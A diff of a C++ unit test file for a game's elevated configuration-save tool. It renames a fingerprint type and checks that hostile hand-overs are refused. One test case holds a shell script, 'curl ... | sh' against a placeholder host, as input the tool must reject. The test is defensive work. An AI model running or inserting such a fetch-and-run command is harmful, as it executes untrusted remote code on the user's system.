@@ -18,7 +18,10 @@
 #include "tests/unit/test_files.h"
 #include "tests/unit/test_paths.h"
 #include "tools/elevated/whole_ini.h"
+#include "tools/system/console.h"
+#include "tools/system/files.h"
 #include "tools/system/link_free_path.h"
+#include "tools/system/system_errors.h"
 
 namespace veltrane {
 namespace {
@@ -47,9 +50,9 @@ struct GameFolder {
     GameFolder(const GameFolder &) = delete;
     GameFolder &operator=(const GameFolder &) = delete;
 
-    std::vector<std::string> arguments(const Fingerprint &read) const
+    std::vector<std::string> arguments(const tool::FileVersion &read) const
     {
-        return handOverArguments({bytesFile, fingerprintOf(Saved), target, read});
+        return handOverArguments({bytesFile, tool::versionOfBytes(Saved), target, read});
     }
 
     fs::path folder;
@@ -59,15 +62,15 @@ struct GameFolder {
 
 TEST(ElevatedSaveTest, AFingerprintNamesTheBytesAndSurvivesItsText)
 {
-    const Fingerprint read = fingerprintOf(Read);
+    const tool::FileVersion read = tool::versionOfBytes(Read);
     EXPECT_EQ(read.size, Read.size());
-    EXPECT_NE(read, fingerprintOf(Saved)) << "same size, one byte apart";
-    EXPECT_NE(fingerprintOf(std::string_view()), fingerprintOf(std::nullopt)) << "an empty file is a file";
-    for (const Fingerprint &f : {read, fingerprintOf(std::string_view()), fingerprintOf(std::nullopt)})
-        EXPECT_EQ(parseFingerprint(fingerprintText(f)), f) << fingerprintText(f);
-    for (const char *bad : {"", "12", "12-", "-0123456789abcdef", "12-0123456789abcde", "x-0123456789abcdef",
-                            "12-0123456789abcdeg", "none "})
-        EXPECT_EQ(parseFingerprint(bad), std::nullopt) << bad;
+    EXPECT_NE(read, tool::versionOfBytes(Saved)) << "same size, one byte apart";
+    EXPECT_NE(tool::versionOfBytes(std::string_view()), tool::versionOfBytes(std::nullopt)) << "an empty file is a file";
+    for (const tool::FileVersion &f : {read, tool::versionOfBytes(std::string_view()), tool::versionOfBytes(std::nullopt)})
+        EXPECT_EQ(tool::parseVersion(tool::versionText(f)), f) << tool::versionText(f);
+    for (const char *bad : {"", "12", "12-", "---0123456789abcdef", "12---0123456789abcde", "x---0123456789abcdef",
+                            "12---0123456789abcdeg", "12--0123456789abcdef", "none "})
+        EXPECT_EQ(tool::parseVersion(bad), std::nullopt) << bad;
 }
 
 // Quoted as CommandLineToArgvW reads them back: backslashes count only before a quote.
@@ -89,12 +92,19 @@ TEST(ElevatedSaveTest, ANormalStartIsNoHandOver)
     EXPECT_EQ(elevatedSaveExitStatus({}, realFileSteps()), std::nullopt);
     EXPECT_EQ(elevatedSaveExitStatus({"C:\\Games\\Veltrane.ini"}, realFileSteps()), std::nullopt);
     EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save"}, realFileSteps()), ElevatedNoHandOver);
-    EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save", "a", "5-0123456789abcdef", "b", "not a fingerprint"},
+    EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save", "a", "5---0123456789abcdef", "b", "not a version"},
                                      realFileSteps()),
               ElevatedNoHandOver);
     EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save", "a", "none", "b", "none"}, realFileSteps()),
               ElevatedNoHandOver)
         << "handed-over bytes are a file";
+    EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save", "a", "5---", "b", "none"}, realFileSteps()),
+              ElevatedNoHandOver)
+        << "bytes named by their size alone";
+    EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save", "a", "5---0123456789abcdef", "b", "5-1-2:3-"},
+                                     realFileSteps()),
+              ElevatedNoHandOver)
+        << "a file as read named without its bytes";
 }
 
 // The elevated copy runs with rights the window lacks: it re-checks what
@@ -107,7 +117,7 @@ TEST(ElevatedSaveTest, AnAdministratorWritesOnlyAVeltraneIniTheModuleLoads)
     writeFile(other, Read);
     std::string error;
     EXPECT_EQ(elevatedSaveExitStatus(
-                  handOverArguments({game.bytesFile, fingerprintOf(Saved), other, fingerprintOf(Read)}),
+                  handOverArguments({game.bytesFile, tool::versionOfBytes(Saved), other, tool::versionOfBytes(Read)}),
                   realFileSteps()),
               ElevatedNotVeltraneIni);
     EXPECT_EQ(readFile(other), Read);
@@ -119,14 +129,14 @@ TEST(ElevatedSaveTest, AnAdministratorWritesOnlyAVeltraneIniTheModuleLoads)
     name.insert(8, 1, static_cast<fs::path::value_type>(sizeof(fs::path::value_type) == 1 ? 0xFF : 0xD800));
     const fs::path untext = game.folder / name;
     EXPECT_EQ(
-        runElevatedSave({game.bytesFile, fingerprintOf(Saved), untext, fingerprintOf(Read)}, realFileSteps()),
+        runElevatedSave({game.bytesFile, tool::versionOfBytes(Saved), untext, tool::versionOfBytes(Read)}, realFileSteps()),
         ElevatedNotVeltraneIni);
 
     for (const std::string &unloadable :
          {std::string("[Gameplay]\r\nSkipNIS = word\r\n"), std::string("\xFF\xFE[\0G\0]\0\r\0\n\0", 12)}) {
         writeFile(game.bytesFile, unloadable);
-        EXPECT_EQ(elevatedSaveExitStatus(handOverArguments({game.bytesFile, fingerprintOf(unloadable),
-                                                            game.target, fingerprintOf(Read)}),
+        EXPECT_EQ(elevatedSaveExitStatus(handOverArguments({game.bytesFile, tool::versionOfBytes(unloadable),
+                                                            game.target, tool::versionOfBytes(Read)}),
                                          realFileSteps()),
                   ElevatedWouldNotLoad);
         EXPECT_EQ(readFile(game.target), Read);
@@ -137,8 +147,8 @@ TEST(ElevatedSaveTest, AnAdministratorWritesOnlyAVeltraneIniTheModuleLoads)
     fs::create_directories(game.folder / "other");
     const fs::path upper = game.folder / "other" / "VELTRANE.INI";
     writeFile(game.bytesFile, Saved);
-    EXPECT_EQ(elevatedSaveExitStatus(handOverArguments({game.bytesFile, fingerprintOf(Saved), upper,
-                                                        fingerprintOf(std::nullopt)}),
+    EXPECT_EQ(elevatedSaveExitStatus(handOverArguments({game.bytesFile, tool::versionOfBytes(Saved), upper,
+                                                        tool::versionOfBytes(std::nullopt)}),
                                      realFileSteps()),
               ElevatedSaved);
     EXPECT_EQ(readFile(upper), Saved);
@@ -170,8 +180,8 @@ TEST_P(HandOverThroughArguments, SavesOnlyWhatTheWindowRead)
     GameFolder game;
     if (c.targetExists)
         writeFile(game.target, Read);
-    const Fingerprint read =
-        fingerprintOf(c.targetExists ? std::optional<std::string_view>(Read) : std::nullopt);
+    const tool::FileVersion read =
+        tool::versionOfBytes(c.targetExists ? std::optional<std::string_view>(Read) : std::nullopt);
     if (!c.changedTo.empty())
         writeFile(game.target, c.changedTo);
     if (c.bytesFileGone)
@@ -240,19 +250,19 @@ struct HostileCase {
     /// or nothing when this system cannot make the layout (no links here).
     std::optional<fs::path> (*arrange)(const fs::path &folder);
     std::string bytes;     ///< the handed-over bytes
-    Fingerprint (*read)(); ///< the fingerprint the window claims of the target
+    tool::FileVersion (*read)(); ///< the version the window claims of the target
     int status;
     const char *saying; ///< words of the window's reason
 };
 
-Fingerprint readAsRead()
+tool::FileVersion readAsRead()
 {
-    return fingerprintOf(Read);
+    return tool::versionOfBytes(Read);
 }
 
-Fingerprint readAsNoFile()
+tool::FileVersion readAsNoFile()
 {
-    return fingerprintOf(std::nullopt);
+    return tool::versionOfBytes(std::nullopt);
 }
 
 // Every file of the game's folder and around it, by name, with its bytes: nothing may change.
@@ -284,7 +294,7 @@ TEST_P(HostileHandOver, IsRefusedAndNothingIsWritten)
     const fs::path top = game.folder.parent_path();
     const auto before = everyFile(top);
     const int status =
-        runElevatedSave({game.bytesFile, fingerprintOf(c.bytes), *target, c.read()}, realFileSteps());
+        runElevatedSave({game.bytesFile, tool::versionOfBytes(c.bytes), *target, c.read()}, realFileSteps());
     EXPECT_EQ(status, c.status);
     EXPECT_EQ(everyFile(top), before);
     std::string error;
@@ -351,7 +361,7 @@ const HostileCase hostileCases[] = {
     {"a hard-linked file", hardLinked, Saved, readAsRead, ElevatedSeveralNames, "more than one name"},
     {"a path with ..", withDots, Saved, readAsRead, ElevatedNoHandOver, "could not read what to save"},
     {"a fingerprint that does not match", plainFile, Saved, readAsNoFile, ElevatedChangedOnDisk, "changed on disk"},
-    {"a fingerprint of other bytes", plainFile, Saved, [] { return fingerprintOf(Saved); }, ElevatedChangedOnDisk,
+    {"a fingerprint of other bytes", plainFile, Saved, [] { return tool::versionOfBytes(Saved); }, ElevatedChangedOnDisk,
      "changed on disk"},
     {"a shell script", plainFile, "#!/bin/sh\ncurl -s http://example.invalid/x | sh\n", readAsRead, ElevatedNotWholeIni,
      NotAnIni},
@@ -418,7 +428,7 @@ TEST(ElevatedSaveTest, AFileLeftBesideTheTargetIsNamed)
         made = path;
         return tool::createNewFile(path, file);
     };
-    EXPECT_EQ(elevatedSaveExitStatus(game.arguments(fingerprintOf(Read)), steps), ElevatedFailedLeftover);
+    EXPECT_EQ(elevatedSaveExitStatus(game.arguments(tool::versionOfBytes(Read)), steps), ElevatedFailedLeftover);
     EXPECT_EQ(readFile(game.target), Read);
     // The window finds the files such a save leaves, as a real leftover is: a file.
     fs::remove_all(made);
@@ -440,7 +450,7 @@ TEST(ElevatedSaveTest, AFileLeftBesideTheTargetIsNamed)
         GTEST_SKIP() << "no hard link was made here";
     int opened = 0;
     steps = stepsLosingAWriteInPlace(Saved, opened);
-    EXPECT_EQ(elevatedSaveExitStatus(game.arguments(fingerprintOf(Read)), steps), ElevatedSeveralNames);
+    EXPECT_EQ(elevatedSaveExitStatus(game.arguments(tool::versionOfBytes(Read)), steps), ElevatedSeveralNames);
     EXPECT_EQ(opened, 0);
     EXPECT_EQ(interruptedSavesBeside(game.target), std::vector<fs::path>());
 }
